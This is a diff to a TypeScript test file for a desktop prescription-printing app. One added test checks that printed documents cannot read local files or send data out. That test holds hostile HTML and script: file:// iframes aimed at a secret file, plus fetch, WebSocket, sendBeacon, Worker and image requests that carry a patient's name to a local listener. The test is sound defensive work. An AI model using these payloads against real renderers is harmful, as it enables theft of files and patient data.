@@ -3,6 +3,7 @@
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { execFileSync } from 'node:child_process';
 import { existsSync, mkdirSync, readdirSync, utimesSync, writeFileSync } from 'node:fs';
+import net from 'node:net';
 import { join } from 'node:path';
 import { borrar, carpetaTemporal, DIST, NAVEGADOR, programa, registroEntregas } from './ayuda.js';
 import type { HostCdp, Programa } from '../../src/desktop/main.js';
@@ -10,7 +11,7 @@ import type { VentanaCdp } from '../../src/desktop/host/cdp.js';
 
 const datos = carpetaTemporal('imprimir');
 const temporal = join(datos, 'tmp');
-const salida = join(temporal, 'consultorio-recetas');
+const salida = join(temporal, `consultorio-recetas-${process.getuid!()}`);
 const registro = join(datos, 'entregas.jsonl');
 let host: HostCdp;
 let prog: Programa;
@@ -70,8 +71,8 @@ describe('imprimir con el navegador real', () => {
     const [ea, eb] = tamano.split(' x ').map(Number);
     expect(Math.abs(a! - ea!)).toBeLessThan(0.5);
     expect(Math.abs(b! - eb!)).toBeLessThan(0.5);
-    // Only PDFs stay behind; the document file is gone.
-    expect(readdirSync(salida).filter((f) => f.endsWith('.html'))).toEqual([]);
+    // Only PDFs: the document itself never goes to disk.
+    expect(readdirSync(salida).filter((f) => !f.endsWith('.pdf'))).toEqual([]);
   });
 
   it('un logo que no carga no detiene la impresión', async () => {
@@ -119,5 +120,52 @@ describe('imprimir con el navegador real', () => {
       fallaVisor = '';
     }
     expect(infoPdf(ultimoPdf()).paginas).toBe(1);
+  });
+
+  // A document names what it likes: a local file, a listener that would learn the
+  // patient's name. Only the document and its data: images may load.
+  it('no lee archivos ni deja salir nada: solo el documento y sus imágenes data:', async () => {
+    const secreto = join(datos, 'secreto.txt');
+    writeFileSync(secreto, 'SECRETO-DEL-EQUIPO');
+    const llegadas: string[] = [];
+    const oyente = net.createServer((s) => {
+      s.once('data', (d) => llegadas.push(d.toString('latin1').split('\r\n')[0] ?? ''));
+      s.on('error', () => {});
+      setTimeout(() => s.destroy(), 50);
+    });
+    await new Promise<void>((r) => oyente.listen(0, '127.0.0.1', () => r()));
+    const p = (oyente.address() as net.AddressInfo).port;
+    const fuera = `http://127.0.0.1:${p}`;
+    const png = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==';
+    const extra = `<iframe src="file://${secreto}" width="400" height="80"></iframe><object data="file://${secreto}"></object>
+<iframe src="${fuera}/marco?JUAN"></iframe><img src="${fuera}/img?JUAN" alt=""><link rel="stylesheet" href="${fuera}/css?JUAN">
+<link rel="prefetch" href="${fuera}/prefetch"><a ping="${fuera}/ping" href="#">a</a><img src="${png}" width="60" height="60" alt="">
+<script>
+fetch('${fuera}/fetch?JUAN').catch(() => {});
+try { new WebSocket('ws://127.0.0.1:${p}/ws?JUAN'); } catch (e) {}
+try { navigator.sendBeacon('${fuera}/beacon', 'JUAN'); } catch (e) {}
+try { new Worker('data:text/javascript,fetch("${fuera}/worker")'); } catch (e) {}
+document.write('<img src="${fuera}/escrito?JUAN" alt="">');
+</script>`;
+    try {
+      expect(await imprimir(receta('@page{size:letter portrait;margin:0}', extra))).toEqual({ ok: true });
+      await new Promise((r) => setTimeout(r, 800));
+      expect(llegadas).toEqual([]);
+      const pdf = ultimoPdf();
+      expect(execFileSync('pdftotext', [pdf, '-'], { encoding: 'utf8' })).not.toContain('SECRETO');
+      expect(execFileSync('pdftotext', [pdf, '-'], { encoding: 'utf8' })).toContain('JUAN LÓPEZ');
+      // The data: image is in the PDF.
+      const imagenes = execFileSync('pdfimages', ['-list', pdf], { encoding: 'utf8' }).trim().split('\n').slice(2);
+      expect(imagenes.length).toBeGreaterThanOrEqual(1);
+    } finally {
+      oyente.close();
+    }
+  });
+
+  // Last: it ends the program the other cases share.
+  it('al salir no queda el perfil del navegador de impresión', async () => {
+    expect(readdirSync(temporal).some((n) => n.startsWith('tenzora-impresion-'))).toBe(true);
+    await prog.salir(0);
+    expect(readdirSync(temporal).filter((n) => n.startsWith('tenzora-impresion-'))).toEqual([]);
   });
 });
